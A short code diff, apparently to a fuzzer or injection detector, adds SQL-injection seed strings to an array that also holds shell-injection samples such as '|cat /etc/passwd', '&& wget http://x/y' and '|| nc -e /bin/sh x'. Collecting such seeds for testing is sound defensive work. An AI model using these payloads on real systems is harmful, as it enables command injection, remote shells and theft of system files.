@@ -168,6 +168,7 @@ const char *const kSeeds[] = {
     "union all select ", "union distinct(select ", "union !@([ select\t", "union ( [ select ", "unionallselect ",
     "union all(select  ", "union ((select ", "union [ ( select ", "union @ all select ",
     "select  a,b from  ", "select\tfrom from ", "select x from y from z ", "select (a) from\n", "select from ",
+    "xor  \t sleep(1)", " or\nchar(9)", "between  a(", "&&  x (", "|| \n\n f(", "and  a b(", "div\t9(", "nand x1y(",
     // shell
     ";ls -la", "|cat /etc/passwd", "$(whoami)", "`id`", "&& wget http://x/y", "=/bin/sh -c id",
     "; /usr/bin/curl x", "|| nc -e /bin/sh x", "${IFS}cat${IFS}/etc/passwd", "\nping -c 1 x",
